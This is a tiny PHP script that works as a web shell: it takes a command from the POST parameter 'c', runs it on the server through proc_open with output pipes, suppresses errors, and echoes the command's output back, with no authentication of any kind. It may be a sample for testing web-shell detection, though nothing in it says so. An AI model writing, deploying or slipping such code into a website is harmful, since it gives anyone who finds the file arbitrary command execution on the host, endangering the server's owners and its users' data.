<?php
// proc_open with pipes, as full-featured shells do.
$d = [0 => ['pipe', 'r'], 1 => ['pipe', 'w'], 2 => ['pipe', 'w']];
$p = @proc_open($_POST['c'] ?? 'true', $d, $pipes);
if (is_resource($p)) {
    fclose($pipes[0]);
    echo stream_get_contents($pipes[1]);
    fclose($pipes[1]); fclose($pipes[2]);
    proc_close($p);
}
echo "END\n";
